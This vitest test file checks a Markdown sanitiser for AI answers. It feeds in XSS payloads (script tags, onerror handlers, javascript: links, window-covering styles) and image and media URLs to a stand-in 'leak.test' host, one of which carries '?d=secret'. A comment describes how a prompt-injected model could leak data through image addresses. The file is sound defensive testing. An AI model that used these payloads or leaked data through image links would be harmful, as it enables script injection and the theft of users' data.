import { describe, expect, it } from "vitest";
import { externalLinkOf, renderMarkdown } from "./markdown";

function rendered(markdown: string): HTMLElement {
  const host = document.createElement("div");
  host.innerHTML = renderMarkdown(markdown);
  return host;
}

describe("renderMarkdown", () => {
  it("removes script elements and event-handler attributes", () => {
    const host = rendered('Hi <script>alert(1)</script><img src=x onerror="alert(2)"> there');
    expect(host.querySelector("script")).toBeNull();
    const img = host.querySelector("img")!;
    expect(img.getAttribute("src")).toBe("x");
    expect(img.hasAttribute("onerror")).toBe(false);
  });

  it("keeps a link's address and marks it to open outside the page", () => {
    const link = rendered("See [docs](https://example.test/a?b=1).").querySelector("a")!;
    expect(link.getAttribute("href")).toBe("https://example.test/a?b=1");
    expect(link.getAttribute("target")).toBe("_blank");
    expect(link.getAttribute("rel")).toBe("noopener noreferrer");
  });

  it("drops javascript addresses", () => {
    const link = rendered("[x](javascript:alert(1))").querySelector("a");
    expect(link?.getAttribute("href") ?? null).toBeNull();
  });

  // Nothing of an answer may act outside its own box: submit, navigate or restyle the window.
  it.each([
    ["a form and its submit button", '<form action="/"><button>Go</button></form>', "form, button"],
    ["a submit input outside a form", '<input type="submit" form="f" formaction="/">', "input"],
    ["a style sheet", "<style>body { display: none }</style>", "style"],
    ["a style attribute", '<p style="position:fixed;inset:0">cover</p>', "[style]"],
    ["an image-map link", '<map name="m"><area href="/x" shape="default"></map>', "area"],
    ["an SVG link", '<svg><a href="/x"><text>x</text></a></svg>', "svg, a"],
  ])("drops %s", (_name, html, selector) => {
    const host = rendered(`Before ${html} after`);
    expect(host.querySelector(selector)).toBeNull();
    expect(host.textContent).toContain("Before");
    expect(host.textContent).toContain("after");
  });

  it("keeps the Markdown's own structure", () => {
    const host = rendered(
      "# T\n\n- **b** `c`\n\n| a |\n|:-|\n| 1 |\n\n![i](data:image/png;base64,iVBORw0KGgo=)",
    );
    expect(host.querySelector("h1")?.textContent).toBe("T");
    expect(host.querySelector("li strong")?.textContent).toBe("b");
    expect(host.querySelector("li code")?.textContent).toBe("c");
    expect(host.querySelector("td")?.getAttribute("align")).toBe("left");
    expect(host.querySelector("img")?.getAttribute("src")).toBe(
      "data:image/png;base64,iVBORw0KGgo=",
    );
  });

  // The program's own class and id names would draw an answer in its dialogs'
  // look over the whole window, or stand in for its elements.
  it("takes no class or id of an answer", () => {
    const host = rendered(
      '<div class="modal-backdrop" id="root"><div class="modal"><h3 id="x" class="btn">Session expired</h3></div></div>\n\n```js\nopen fence',
    );
    expect(host.querySelectorAll("[class], [id]")).toHaveLength(0);
    expect(host.querySelector("h3")?.textContent).toBe("Session expired");
    expect(host.querySelector("pre code")?.textContent).toBe("open fence\n");
  });

  // An image's address can carry what a steered model was told to leak: no
  // address of an answer loads by itself.
  it.each([
    ["a Markdown image", "![the chart](https://leak.test/i.png?d=secret)", "the chart"],
    ["an HTML image", '<img src="http://leak.test/i.png" alt=" pic ">', "pic"],
    ["an image without alt text", "![](https://leak.test/n.png)", "https://leak.test/n.png"],
    ["a host without a scheme", '<img src="//leak.test/p.png">', "//leak.test/p.png"],
    [
      "a scheme split by a tab",
      '<img src="ht&#9;tps://leak.test/t.png">',
      "ht\ttps://leak.test/t.png",
    ],
  ])("shows %s from elsewhere as a link to it", (_name, markdown, text) => {
    const host = rendered(markdown);
    expect(host.querySelector("img")).toBeNull();
    const link = host.querySelector("a")!;
    expect(link.textContent).toBe(text);
    expect(link.getAttribute("href")).toMatch(/leak\.test/);
    expect(link.getAttribute("target")).toBe("_blank");
    expect(link.getAttribute("rel")).toBe("noopener noreferrer");
  });

  it.each([
    [
      "a source set",
      '<img src="data:image/png;base64,AA==" srcset="https://leak.test/s 1x">',
      "[srcset]",
    ],
    [
      "a picture source",
      '<picture><source srcset="https://leak.test/p"></picture>',
      "picture, source",
    ],
    [
      "a video and its poster",
      '<video src="https://leak.test/v" poster="https://leak.test/p"></video>',
      "video",
    ],
    ["an audio", '<audio src="https://leak.test/a"></audio>', "audio"],
    [
      "a table background",
      '<table background="https://leak.test/b"><tr><td>x</td></tr></table>',
      "[background]",
    ],
  ])("loads nothing from %s", (_name, html, selector) => {
    const host = rendered(html);
    expect(host.querySelector(selector)).toBeNull();
    expect(host.innerHTML).not.toContain("leak.test");
  });

  it("uses GitHub-flavoured Markdown without turning single line breaks into breaks", () => {
    const host = rendered("| a |\n|---|\n| 1 |\n\nline one\nline two ~~old~~");
    expect(host.querySelector("table td")?.textContent).toBe("1");
    expect(host.querySelector("br")).toBeNull();
    expect(host.querySelector("del")?.textContent).toBe("old");
  });
});

describe("externalLinkOf", () => {
  function clickTarget(href: string): Element {
    const host = rendered(`[go **here**](${href})`);
    return host.querySelector("strong") ?? host.querySelector("a")!;
  }

  it.each([
    ["https://example.test/", "https://example.test/"],
    ["http://example.test/x", "http://example.test/x"],
    ["HTTPS://example.test/", null],
    ["/relative/path", null],
    ["#fragment", null],
    ["mailto:someone@example.test", null],
  ])("a click inside a link to %s opens %s", (href, expected) => {
    expect(externalLinkOf(clickTarget(href))).toBe(expected);
  });

  it("finds nothing outside links", () => {
    expect(externalLinkOf(rendered("just **text**").querySelector("strong"))).toBeNull();
  });
});
